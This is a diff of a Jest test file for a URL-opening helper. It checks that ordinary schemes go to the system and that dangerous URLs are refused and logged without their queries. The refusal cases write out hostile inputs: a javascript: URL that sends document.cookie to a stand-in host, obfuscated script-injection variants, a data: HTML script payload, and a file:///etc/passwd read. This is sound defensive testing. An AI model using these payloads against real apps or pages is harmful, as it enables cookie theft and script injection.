@@ -38,18 +38,53 @@ describe('tryOpenUrl', () => {
     canOpenURL.mockResolvedValue(false);
     const failure = new Error('no handler');
     openURL.mockRejectedValue(failure);
-    await expect(tryOpenUrl('weird://thing')).resolves.toBe(false);
-    expect(console.warn).toHaveBeenCalledWith("Can't open url", 'weird://thing', failure);
+    await expect(tryOpenUrl('market://details?id=x')).resolves.toBe(false);
+    expect(console.warn).toHaveBeenCalledWith("Can't open url", 'market://details?id=x', failure);
     expect(crashReporter.reports).toEqual([
-      expect.objectContaining({ errorClass: "Can't open url", errorMessage: 'url weird://thing' }),
+      expect.objectContaining({ errorClass: "Can't open url", errorMessage: 'url market://details?id=x' }),
     ]);
   });
 
   it('takes a failed question as "cannot open" and still tries the URL', async () => {
     canOpenURL.mockRejectedValue(new Error('malformed'));
     openURL.mockResolvedValue(undefined);
-    await expect(tryOpenUrl('::bad')).resolves.toBe(false);
-    expect(openURL).toHaveBeenCalledWith('::bad');
+    await expect(tryOpenUrl('mailto:help@example.test')).resolves.toBe(false);
+    expect(openURL).toHaveBeenCalledWith('mailto:help@example.test');
+  });
+
+  it.each([
+    'http://example.test/a',
+    'HTTPS://example.test/a',
+    'mailto:help@example.test',
+    'tel:18005551234',
+    'dizarazuravo://chat',
+    'market://details?id=com.example',
+    'itms-apps://apps.example.test/id1',
+  ])('hands %s to the system', async (url) => {
+    canOpenURL.mockResolvedValue(true);
+    openURL.mockResolvedValue(undefined);
+    await expect(tryOpenUrl(url)).resolves.toBe(true);
+    expect(openURL).toHaveBeenCalledWith(url);
+  });
+
+  it.each([
+    ['javascript:fetch("https://x.test/?t=" + document.cookie)', 'javascript:fetch("https://x.test/'],
+    ['JavaScript:alert(1)', 'JavaScript:alert(1)'],
+    [' javascript:alert(1)', ' javascript:alert(1)'],
+    ['java\tscript:alert(1)', 'java\tscript:alert(1)'],
+    ['data:text/html,<script>alert(1)</script>', 'data:text/html,<script>alert(1)</script>'],
+    ['file:///etc/passwd?x=1', 'file:///etc/passwd'],
+    ['intent://scan/#Intent;scheme=zxing;end', 'intent://scan/'],
+    ['other-app://open?token=secret', 'other-app://open'],
+    ['//example.test/page', '//example.test/page'],
+    ['', ''],
+  ])('refuses %j and logs it without its query', async (url, logged) => {
+    canOpenURL.mockResolvedValue(true);
+    await expect(tryOpenUrl(url)).resolves.toBe(false);
+    expect(canOpenURL).not.toHaveBeenCalled();
+    expect(openURL).not.toHaveBeenCalled();
+    expect(console.warn).toHaveBeenCalledWith('Refused to open url', logged);
+    expect(JSON.stringify(jest.mocked(console.warn).mock.calls)).not.toMatch(/cookie|secret|x=1/);
   });
 });
 
